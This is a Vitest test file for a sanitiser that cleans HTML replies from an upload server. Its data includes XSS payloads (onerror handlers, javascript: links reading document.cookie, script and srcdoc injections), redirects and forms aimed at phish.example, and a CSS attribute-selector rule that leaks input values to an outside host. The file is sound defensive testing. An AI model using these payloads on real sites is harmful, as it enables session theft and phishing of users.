// @vitest-environment jsdom
import { describe, expect, it } from "vitest";
import { createSanitiser, safeMarkup } from "./sanitise";

const sanitise = createSanitiser(window);

/** The sanitised markup, parsed back, so a case reads by what is left rather than by its spelling. */
function left(markup: string): HTMLElement {
  const holder = document.createElement("div");
  holder.innerHTML = sanitise(markup);
  return holder;
}

describe("markup from an upload server", () => {
  it.each([
    ["text", "Thank you, got IMG_1.jpg", "Thank you, got IMG_1.jpg"],
    ["formatting and classes", '<p class="demo-upload-reply">got <b>IMG_1.jpg</b> <i>ok</i></p>', null],
    ["a list and a line break", "<ul><li>one<br>two</li></ul>", null],
    ["an http link", '<a href="http://uploads.example/1">see</a>', null],
    ["an https link", '<a href="https://uploads.example/1" title="file">see</a>', null],
    ["a relative link", '<a href="/files/1.jpg">see</a>', null],
    ["a picture", '<img src="https://uploads.example/1.jpg" alt="shelf" width="150">', null],
    ["a data: picture", '<img src="data:image/png;base64,iVBORw0KGgo=">', null],
    ["a video", '<video src="https://uploads.example/1.mp4" controls="" width="320"></video>', null],
    [
      "audio with a source",
      '<audio controls=""><source src="https://uploads.example/a.m4a" type="audio/mp4"></audio>',
      null,
    ],
  ])("keeps %s", (_n, markup, expected) => {
    expect(sanitise(markup)).toBe(expected ?? markup);
  });

  it.each([
    ["an event handler", '<img src="x" onerror="parent.stolen = localStorage.length">', "img", ["onerror"]],
    ["an svg onload", '<svg onload="alert(1)"><circle r="1"></circle></svg>', "svg", ["onload"]],
    ["a javascript: link", '<a href="javascript:alert(document.cookie)">tap</a>', "a", ["href"]],
    ["a javascript: link in other letters", '<a href=" JaVaScRiPt:alert(1)">tap</a>', "a", ["href"]],
    ["a javascript: link with a tab inside", '<a href="java\tscript:alert(1)">tap</a>', "a", ["href"]],
    ["a data: page link", '<a href="data:text/html,<script>alert(1)</script>">tap</a>', "a", ["href"]],
    ["an svg javascript: link", '<svg><a href="javascript:alert(1)"><text>t</text></a></svg>', "a", ["href"]],
    ["a blob: link", '<a href="blob:https://uploads.example/1">tap</a>', "a", ["href"]],
    ["a javascript: picture", '<img src="javascript:alert(1)">', "img", ["src"]],
  ])("drops %s and keeps its element", (_n, markup, tag, gone) => {
    const el = left(markup).querySelector(tag);
    expect(el).not.toBeNull();
    for (const a of gone) expect(el!.hasAttribute(a), a).toBe(false);
  });

  it.each([
    ["script", "<script>parent.stolen = 1</script>", "script"],
    ["a script with an address", '<script src="data:text/javascript,parent.stolen=1"></script>', "script"],
    ["meta refresh", '<meta http-equiv="refresh" content="0;url=https://phish.example/">', "meta"],
    ["base", '<base href="https://phish.example/">', "base"],
    ["iframe", '<iframe src="https://phish.example/"></iframe>', "iframe"],
    ["iframe with srcdoc", '<iframe srcdoc="<script>parent.stolen=1</script>"></iframe>', "iframe"],
    ["object", '<object data="https://phish.example/x.swf"></object>', "object"],
    ["embed", '<embed src="data:text/html,<script>alert(1)</script>">', "embed"],
    ["form", '<form action="https://phish.example/"><input name="pw"></form>', "form"],
    ["link", '<link rel="stylesheet" href="https://phish.example/x.css">', "link"],
  ])("removes %s", (_n, markup, tag) => {
    expect(left(`<b>kept</b>${markup}`).querySelector(tag)).toBeNull();
  });

  it("keeps the form's fields as text and controls that belong to no form", () => {
    const out = left('<form action="https://phish.example/">Name <input name="n"></form>');
    expect(out.textContent).toContain("Name");
    expect(out.querySelector("form")).toBeNull();
  });

  it("lets previews play the device's file from a blob: address, and nothing else from one", () => {
    const out = left(
      '<img class="tarvex_image" src="blob:https://page.example/1" width="150px">' +
        '<video class="tarvex_video" src="blob:https://page.example/2" type="video/mp4" controls=""></video>' +
        '<audio class="tarvex_audio" src="blob:https://page.example/3" type="audio/m4a" controls="controls"></audio>' +
        '<iframe src="blob:https://page.example/4"></iframe>',
    );
    expect([...out.querySelectorAll("[src]")].map((e) => [e.localName, e.getAttribute("src")])).toEqual([
      ["img", "blob:https://page.example/1"],
      ["video", "blob:https://page.example/2"],
      ["audio", "blob:https://page.example/3"],
    ]);
    expect(out.querySelector("video")?.getAttribute("type")).toBe("video/mp4");
  });
});

describe("a reply that would restyle the page or pass for its elements", () => {
  it.each([
    ["a style sheet", "<b>ok</b><style>body{display:none}</style>", "<b>ok</b>"],
    [
      "a style sheet that reads fields by attribute selectors",
      'ok<style>input[value^="a"]{background:url(https://x.example/a)}</style>',
      "ok",
    ],
    [
      "an @import inside svg",
      '<svg><style>@import url("https://x.example/s.css");</style></svg>',
      "<svg></svg>",
    ],
    [
      "a style attribute laid over the page",
      '<div style="position:fixed;inset:0;z-index:99999">pay here</div>',
      "<div>pay here</div>",
    ],
    ["an id of the page's own field", '<p id="key-PGROUP">x</p>', "<p>x</p>"],
    [
      "a name of the page's own field",
      '<img name="key-vKey" src="https://x.example/a.png">',
      '<img src="https://x.example/a.png">',
    ],
    ["a planted reply container", '<div class="file_upload_container_data">x</div>', "<div>x</div>"],
    [
      "a planted progress container beside a class of its own",
      '<div class="mine file_upload_container_progress">x</div>',
      '<div class="mine">x</div>',
    ],
    ["a planted preview container", '<span class="file_upload_container">x</span>', "<span>x</span>"],
    ["a planted check-in container", '<p class="geo_file_upload_container">x</p>', "<p>x</p>"],
    ["a planted position container", '<p class="geo_data_upload_container">x</p>', "<p>x</p>"],
    ["a container class in capitals", '<p class="FILE_UPLOAD_CONTAINER_DATA">x</p>', "<p>x</p>"],
    [
      "the app's own preview class",
      '<img class="tarvex_image" src="https://x.example/a.png">',
      '<img src="https://x.example/a.png">',
    ],
  ])("loses %s", (_n, markup, expected) => {
    expect(sanitise(markup)).toBe(expected);
  });

  it("keeps the reply's pictures, links, media and classes", () => {
    const reply =
      '<p class="demo-upload-reply big">Received <b>IMG_1.jpg</b> <a href="https://uploads.example/1">open</a></p>' +
      '<img class="thumb" src="https://uploads.example/1.jpg" alt="shelf" width="150">' +
      '<audio controls=""><source src="https://uploads.example/a.m4a" type="audio/mp4"></audio>';
    expect(sanitise(reply)).toBe(reply);
  });

  it("keeps the app's own preview classes only where the app writes its previews", () => {
    const previews = createSanitiser(window, { appPreviews: true });
    expect(
      previews(
        '<video class="tarvex_video file_upload_container_data" src="blob:https://p.example/1" style="top:0"></video>',
      ),
    ).toBe('<video class="tarvex_video" src="blob:https://p.example/1"></video>');
  });
});

describe("the reply to append", () => {
  it.each([
    ["a reply with something left", "<b>ok</b><script>x()</script>", "<b>ok</b>"],
    ["a reply of text only", "saved", "saved"],
    ["an empty reply (nothing was said)", "", ""],
    ["a blank reply", "  ", "  "],
    ["a reply of script only", "<script>x()</script>", null],
    ["a reply of a refresh and blanks", ' <meta http-equiv="refresh" content="0;url=/x"> ', null],
    ["a reply of a handler-only picture", "<img onerror=x()>", "<img>"],
  ])("%s", (_n, reply, expected) => {
    expect(safeMarkup(sanitise, reply)).toBe(expected);
  });
});
